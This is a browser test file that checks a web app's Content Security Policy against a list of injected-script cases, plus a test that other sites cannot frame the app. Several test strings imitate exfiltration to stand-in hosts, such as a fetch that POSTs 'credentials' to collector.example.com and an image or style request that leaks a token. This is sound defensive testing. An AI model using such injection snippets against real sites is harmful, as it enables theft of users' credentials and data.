import { expect, openApp, serviceUrl, test, type CspViolation, type CspWatch } from './support/fixtures';

// Each case is what a script slipped into the page might try. `code` marks the body as
// "injected" when it gets to run; the policy must stop it and report the one directive.
const injections: { name: string; code: string; directive: string; blocked: string }[] = [
  {
    name: 'an inline script',
    code: `const s = document.createElement('script'); s.textContent = "document.body.dataset.injected = 'yes'"; document.head.append(s);`,
    directive: 'script-src-elem',
    blocked: 'inline',
  },
  {
    name: 'an inline event handler',
    code: `const i = document.createElement('img'); i.setAttribute('onerror', "document.body.dataset.injected = 'yes'"); i.src = 'data:,not-a-picture'; document.body.append(i);`,
    directive: 'script-src-attr',
    blocked: 'inline',
  },
  {
    name: 'a script of another site',
    code: `const s = document.createElement('script'); s.src = 'https://scripts.example.com/steal.js'; document.head.append(s);`,
    directive: 'script-src-elem',
    blocked: 'https://scripts.example.com/steal.js',
  },
  {
    name: 'eval',
    // Handed to a timer, so that the page itself calls it and not the test's debugging channel.
    code: `setTimeout(eval, 0, "document.body.dataset.injected = 'yes'");`,
    directive: 'script-src',
    blocked: 'eval',
  },
  {
    name: 'sending data to another site',
    code: `fetch('https://collector.example.com/keep', { method: 'POST', body: 'credentials' }).then(() => { document.body.dataset.injected = 'yes'; }, () => undefined);`,
    directive: 'connect-src',
    blocked: 'https://collector.example.com/keep',
  },
  {
    name: 'a picture of another site',
    code: `const i = new Image(); i.onload = () => { document.body.dataset.injected = 'yes'; }; i.src = 'https://collector.example.com/pixel.gif?token=1';`,
    directive: 'img-src',
    blocked: 'https://collector.example.com/pixel.gif?token=1',
  },
  {
    name: 'a style sheet that sends a picture request away',
    code: `const s = document.createElement('style'); s.textContent = "body { background-image: url('https://collector.example.com/leak.png') }"; document.head.append(s);`,
    directive: 'img-src',
    blocked: 'https://collector.example.com/leak.png',
  },
  {
    name: 'a frame of another site',
    code: `const f = document.createElement('iframe'); f.src = 'https://frames.example.com/'; document.body.append(f);`,
    directive: 'frame-src',
    // Reports name only the origin of a refused frame.
    blocked: 'https://frames.example.com',
  },
];

async function reported(csp: CspWatch, directive: string): Promise<CspViolation[]> {
  const seen: CspViolation[] = [];
  await expect
    .poll(() => {
      seen.push(...csp.take());
      return seen.map((violation) => violation.directive);
    })
    .toContain(directive);
  return seen;
}

test.describe('the page refuses what a foreign script would do', () => {
  for (const { name, code, directive, blocked } of injections) {
    test(name, async ({ page, csp }) => {
      await openApp(page);
      await page.evaluate(code);
      const seen = await reported(csp, directive);
      expect(seen).toEqual([expect.objectContaining({ directive, blocked })]);
      expect(await page.evaluate(() => document.body.dataset.injected)).toBeUndefined();
      // The app goes on working after the attempt.
      await page.getByTestId('Home.login').click();
      await expect(page.getByTestId('Login.user')).toBeVisible();
    });
  }
});

test('another site cannot show the app in a frame', async ({ page }) => {
  const framer = 'http://framer.example.com';
  await page.route(`${framer}/**`, (route) =>
    route.fulfill({
      contentType: 'text/html',
      body: route.request().url().endsWith('/own')
        ? '<p id="own">frame of its own</p>'
        : `<iframe id="app" src="${serviceUrl()}/"></iframe><iframe id="own" src="${framer}/own"></iframe>`,
    }),
  );
  const asked = page.waitForRequest(`${serviceUrl()}/`);
  await page.goto(`${framer}/`);
  // The browser asked for the app and the framer's own frame loads: what keeps the app out is its policy.
  await asked;
  await expect(page.frameLocator('#own').locator('#own')).toHaveText('frame of its own');
  await expect
    .poll(() => page.frames().map((frame) => frame.url()))
    .toContain('chrome-error://chromewebdata/');
  expect(page.frames().map((frame) => frame.url())).not.toContain(`${serviceUrl()}/`);
});
